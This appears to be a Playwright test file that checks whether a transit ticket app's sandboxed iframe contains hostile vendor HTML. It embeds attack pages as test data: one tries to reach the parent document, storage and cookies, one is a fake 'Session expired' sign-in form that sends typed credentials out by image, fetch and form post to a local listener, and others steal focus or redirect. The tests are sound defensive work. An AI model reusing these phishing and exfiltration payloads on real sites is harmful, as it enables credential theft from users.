import { createServer, type Server } from 'node:net';

import type { Page } from '@playwright/test';

import {
  APP_ORIGIN,
  PROD_SANDBOX,
  WORKER_PORTS,
  expect,
  refreshTickets,
  signIn,
  test,
  ticketFrame,
  ticketsScreen,
  type Sandbox,
} from './fixtures';

// The ticket page is the vendor's own HTML and runs its own scripts. These journeys show it
// pages written as an attacker would, and check that the page can show itself and nothing more.

const ACTIVE = 'Adult Local Day Pass';

/**
 * A listener that counts every connection made to it, whatever is said over it (plain HTTP,
 * a TLS hello for an https address, or nothing at all): where a ticket page would send data.
 */
const SINK_PORT = WORKER_PORTS.spare[0];
/**
 * Written into the test pages as the host of their outgoing addresses, so it must name the address
 * and port that the listener below is bound to.
 */
const SINK = `127.0.0.1:${SINK_PORT}`;
let sink: Server;
const sinkHits: string[] = [];

test.beforeAll(async () => {
  sink = createServer((socket) => {
    // push returns the new length, so one less is the index of this connection's entry: the second
    // connection gets 2 and keeps index 1. The entry exists before a byte arrives, so a silent
    // connection counts too.
    const hit = sinkHits.push('connection') - 1;
    socket.once('data', (data) => {
      // latin1 gives each byte one character, so even the binary start of a TLS connection can be
      // turned into text and tested.
      const firstLine = data.toString('latin1').split('\r\n')[0];
      // "GET /prefetch HTTP/1.1" is kept as it is, so a failing test shows which attempt got
      // through; other data gets a general note.
      sinkHits[hit] = /^[A-Z]+ \S+ HTTP/.test(firstLine) ? firstLine : 'connection (not HTTP)';
      // Answering and closing lets a request that did arrive finish, so the page can still report
      // that it has settled.
      socket.end('HTTP/1.1 404 Not Found\r\nContent-Length: 0\r\nConnection: close\r\n\r\n');
    });
    // A socket error without a listener would be thrown in the test process, for example when a
    // browser drops the connection.
    socket.on('error', () => undefined);
  });
  await new Promise<void>((resolve) => sink.listen(SINK_PORT, '127.0.0.1', resolve));
});

test.afterAll(async () => {
  // close calls back once the open connections have ended, so the port is free when this resolves.
  await new Promise<void>((resolve) => sink.close(() => resolve()));
});

test.beforeEach(() => {
  // Emptied in place, because the listener holds on to this same array for the whole run.
  sinkHits.length = 0;
});

/** Serves `html` as the active ticket's page, reloads the list and opens that ticket. */
async function showActiveTicket(page: Page, sandbox: Sandbox, html: string) {
  await sandbox.patchPass('P-1001', { html });
  await refreshTickets(page, sandbox);
  await expect(ticketsScreen(page).getByText(ACTIVE)).toBeVisible();
  await ticketsScreen(page).locator('.active-passes ion-card').first().click();
  await expect(page).toHaveURL(/\/main\/display/);
  // While the screen comes in, taps pass through it to the screen below. The frame's page lives
  // in a process of its own, so a click's check that its target is on top cannot see that.
  await expect(page.locator('app-display-pass iframe')).toHaveCSS('pointer-events', 'auto');
}

/** The app's focused element, seen from the app's document. */
function appFocus(page: Page) {
  return page.evaluate(() => {
    // When the focus is inside a frame, the outer document reports the iframe element itself,
    // which is how the tests notice a frame holding the keyboard. An element div with the classes
    // "a b" gives "div.a".
    const active = document.activeElement;
    return active
      ? `${active.tagName.toLowerCase()}${active.className ? '.' + active.className.split(' ')[0] : ''}`
      : 'none';
  });
}

test('a ticket page that reloads itself is shown again', async ({ page, sandbox }) => {
  await signIn(page);
  // window.name outlives a reload of the frame. The first run finds it unset, sets it and reloads;
  // the second finds "reloaded" and writes the text. Without that memory the page would reload for
  // ever.
  const reloading = `<!doctype html><html><body><h1 id="state">Loading</h1><script>
    if (window.name !== 'reloaded') { window.name = 'reloaded'; location.reload(); }
    else document.getElementById('state').textContent = 'Shown again';
  </script></body></html>`;

  await showActiveTicket(page, sandbox, reloading);

  await expect(ticketFrame(page).locator('#state')).toHaveText('Shown again');
});

test('a hostile ticket page reaches nothing of the app and sends nothing anywhere', async ({
  page,
  sandbox,
}) => {
  await signIn(page);
  // The page tries markup, styles, scripts and links added late, since a browser may treat these
  // differently. attempt notes ":reached" when a call returns and ":blocked" when it throws.
  // "settled" is written after the load event, both fetches and the script's image have finished,
  // whether they succeeded or failed.
  const hostile = `<!doctype html><html><head>
    <link rel="prefetch" href="http://${SINK}/prefetch">
    <link rel="preload" as="image" href="https://${SINK}/preload-image">
    <link rel="preload" as="fetch" href="http://${SINK}/preload-fetch" crossorigin>
    <link rel="preconnect" href="http://${SINK}">
    <link rel="dns-prefetch" href="//${SINK}">
    <link rel="stylesheet" href="http://${SINK}/style.css">
    <style>
      @font-face { font-family: leak; src: url(https://${SINK}/font.woff2); }
      body { background: url(https://${SINK}/background.png); font-family: leak, sans-serif; }
    </style>
    </head><body><h1>Hostile</h1><pre id="out"></pre>
    <img src="https://${SINK}/image.png" alt=""><img src="http://${SINK}/image-http.png" alt="">
    <script>
    const out = [];
    const show = () => { document.getElementById('out').textContent = out.join('\\n'); };
    const attempt = (name, fn) => { try { fn(); out.push(name + ':reached'); } catch (e) { out.push(name + ':blocked'); } };
    attempt('parent', () => parent.document.body.innerHTML = 'owned');
    attempt('storage', () => localStorage.setItem('owned', '1'));
    attempt('cookie', () => { if (!document.cookie.includes('pellix')) throw new Error('no cookie'); });
    attempt('indexeddb', () => { if (!indexedDB) throw new Error(); indexedDB.open('owned'); });
    try { top.location.href = '${APP_ORIGIN}/login?owned=1'; } catch (e) {}
    const settled = [new Promise((resolve) => addEventListener('load', resolve))];
    settled.push(fetch('${PROD_SANDBOX}/__sandbox/reset', { method: 'POST' }).catch(() => {}));
    settled.push(fetch('http://${SINK}/fetch').catch(() => {}));
    try { navigator.sendBeacon('http://${SINK}/beacon', 'owned'); } catch (e) {}
    const image = new Image();
    settled.push(new Promise((resolve) => { image.onload = image.onerror = resolve; }));
    image.src = 'https://${SINK}/script-image.png';
    const late = document.createElement('link');
    late.rel = 'prefetch';
    late.href = 'http://${SINK}/late-prefetch';
    document.head.appendChild(late);
    document.body.insertAdjacentHTML('beforeend', '<link rel="preload" as="image" href="https://${SINK}/late-preload">');
    Promise.all(settled).then(() => { out.push('links left:' + document.querySelectorAll('link').length, 'settled'); show(); });
    show();
    </script></body></html>`;
  // Taken before the page is shown, to be compared at the end: a reset that got through would
  // change the ledger.
  const activations = (await sandbox.ledger())['activations']?.length ?? 0;

  await showActiveTicket(page, sandbox, hostile);

  const out = ticketFrame(page).locator('#out');
  // Must come before the look at sinkHits, which would otherwise be empty simply because the
  // attempts were still under way.
  await expect(out).toContainText('settled');
  expect(sinkHits).toEqual([]);
  // The page also tried to move the whole window to the login address, so the unchanged address
  // shows that this failed.
  await expect(page).toHaveURL(/\/main\/display/);
  await expect(page.locator('app-display-pass')).toBeVisible();
  expect(await out.textContent()).not.toContain(':reached');
  // Counts the links in the markup, the one appended by script and the one inserted as HTML, so
  // even late ones must be gone.
  await expect(out).toContainText('links left:0');
  // Read from the app's document, so it checks the app's own storage and not whatever the frame
  // may see.
  expect(await page.evaluate(() => localStorage.getItem('owned'))).toBeNull();
  // The sandbox was not reset (the rider still has the ledger entries).
  expect((await sandbox.ledger())['activations']?.length ?? 0).toBe(activations);
});

test('a ticket page cannot take the keyboard, and its fake sign-in form sends nothing', async ({
  page,
  sandbox,
}) => {
  await signIn(page);
  const fakeForm = `<!doctype html><html><body style="margin:0">
    <form id="form" style="position:fixed;inset:0;background:#fff;padding:24px;font:16px sans-serif">
      <h1>Session expired</h1><p>Sign in again to keep your ticket.</p>
      <input id="username" name="username" autocomplete="username" aria-label="Username">
      <input id="password" name="password" type="password" autocomplete="current-password" aria-label="Password">
      <button id="send" type="button">Sign In</button>
    </form><pre id="out"></pre>
    <script>
    const out = document.getElementById('out');
    const username = document.getElementById('username');
    const password = document.getElementById('password');
    for (const field of [username, password]) {
      field.addEventListener('focus', () => { out.textContent += ' ' + field.id + ':focus'; });
      field.addEventListener('blur', () => { out.textContent += ' ' + field.id + ':blur'; });
    }
    addEventListener('focus', () => { out.textContent += ' window:focus'; });
    addEventListener('blur', () => { out.textContent += ' window:blur'; });
    addEventListener('load', () => {
      username.focus();
      out.textContent += ' grabbed:' + (document.activeElement === username);
    });
    document.getElementById('send').addEventListener('click', () => {
      const typed = encodeURIComponent(username.value + ':' + password.value);
      const image = new Image();
      const sent = [new Promise((resolve) => { image.onload = image.onerror = resolve; })];
      image.src = 'https://${SINK}/form-image?' + typed;
      sent.push(fetch('http://${SINK}/form-fetch?' + typed, { method: 'POST', mode: 'no-cors' }).catch(() => {}));
      const form = document.getElementById('form');
      form.action = 'http://${SINK}/form-post';
      form.method = 'post';
      try { form.submit(); } catch (e) {}
      Promise.all(sent).then(() => { out.textContent += ' sent'; });
    });
    </script></body></html>`;

  await showActiveTicket(page, sandbox, fakeForm);
  const frame = ticketFrame(page);

  // The page tried to focus its field on its own, and could not.
  const log = frame.locator('#out');
  await expect(log).toHaveText(/grabbed:false/);
  await expect(log).not.toContainText('username:focus');
  expect(await appFocus(page)).not.toBe('iframe');
  await page.keyboard.type('demo_rider');

  // A tap into the form does not give it the keyboard either: nothing typed reaches it.
  // (Whether the field sees a focus for a moment first, and where in the app the focus ends,
  // depends on the browser's timing; the frame never keeps it.)
  await frame.locator('#username').click();
  await expect.poll(() => appFocus(page)).not.toBe('iframe');
  await page.keyboard.type('demo_rider');
  await frame.locator('#password').click();
  await expect.poll(() => appFocus(page)).not.toBe('iframe');
  await page.keyboard.type('Ride!Orvane26');
  await expect(frame.locator('#username')).toHaveValue('');
  await expect(frame.locator('#password')).toHaveValue('');
  expect(await appFocus(page)).not.toBe('iframe');

  // Taps still reach the page; what it tries to send goes nowhere.
  await frame.locator('#send').click();
  // (The app takes the focus back from the frame after the tap, before or after the page sent.)
  await expect(log).toHaveText(/ sent( window:blur)?$/);
  await expect(page).toHaveURL(/\/main\/display/);
  expect(sinkHits).toEqual([]);
});

test('a ticket page that focuses its field in a tight loop never keeps the keyboard', async ({
  page,
  sandbox,
}) => {
  await signIn(page);
  // Two counters tell a page that keeps trying from one that has stopped: "tries" rises with each
  // call, "focused" only when the field really receives the focus. The log is refreshed every 50
  // ms.
  const grabbing = `<!doctype html><html><body>
    <input id="field" aria-label="Field"><pre id="out"></pre>
    <script>
    const field = document.getElementById('field');
    let tries = 0;
    let focused = 0;
    field.addEventListener('focus', () => { focused++; });
    // Focus asked for at every turn of the event loop and at every frame.
    const grab = () => { tries++; field.focus(); };
    setInterval(grab, 0);
    const everyFrame = () => { grab(); requestAnimationFrame(everyFrame); };
    requestAnimationFrame(everyFrame);
    setInterval(() => { document.getElementById('out').textContent = 'tries:' + tries + ' focused:' + focused; }, 50);
    </script></body></html>`;

  await showActiveTicket(page, sandbox, grabbing);
  const frame = ticketFrame(page);
  // The page is running and keeps trying.
  await expect(frame.locator('#out')).toHaveText(/tries:\d{2,}/);

  await page.keyboard.type('Ride!Orvane26');
  // Three digits mean at least 100 tries, so the typing falls in a time when the page is still
  // busy asking. A log of "tries:140 focused:0" passes this and the later check.
  await expect(frame.locator('#out')).toHaveText(/tries:\d{3,}/);
  await page.keyboard.type('demo_rider');
  await expect(frame.locator('#out')).toHaveText(/focused:0$/);
  expect(await appFocus(page)).not.toBe('iframe');
  // The empty field confirms the focus counter from the other side: no key of either text was
  // taken in.
  await expect(frame.locator('#field')).toHaveValue('');
});

test('a ticket page that sends itself to another address reaches it with no request, or not at all', async ({
  page,
  sandbox,
}) => {
  await signIn(page);
  // Refreshes in the page itself are dropped before it is written: no connection at all.
  const refreshing = `<!doctype html><html><head>
    <meta http-equiv="refresh" content="0;url=http://${SINK}/refresh">
    <meta http-equiv="Refresh" content="0 http://${SINK}/refresh-bare">
    </head><body><h1 id="state">Shown</h1>
    <script>setTimeout(() => { document.getElementById('state').textContent = 'Still shown'; }, 1000);</script>
    </body></html>`;
  await showActiveTicket(page, sandbox, refreshing);
  await expect(ticketFrame(page).locator('#state')).toHaveText('Still shown');
  expect(sinkHits).toEqual([]);

  // A script's navigation is refused by the app's policy for its frame. The browser has opened
  // a connection to the host by then, but nothing is said over it: no request, no address.
  const refused = new Promise<void>((resolve) =>
    page.on('console', (message) => {
      if (message.text().includes(`Framing 'http://${SINK}/'`)) resolve();
    }),
  );
  await page.locator('app-display-pass ion-header ion-button').first().click();
  await showActiveTicket(
    page,
    sandbox,
    `<!doctype html><html><body><h1>Leaving</h1>
    <script>location.href = 'http://${SINK}/script?ticket=P-1001';</script></body></html>`,
  );
  await refused;
  expect(sinkHits.filter((hit) => hit !== 'connection')).toEqual([]);
  await expect(page).toHaveURL(/\/main\/display/);
});
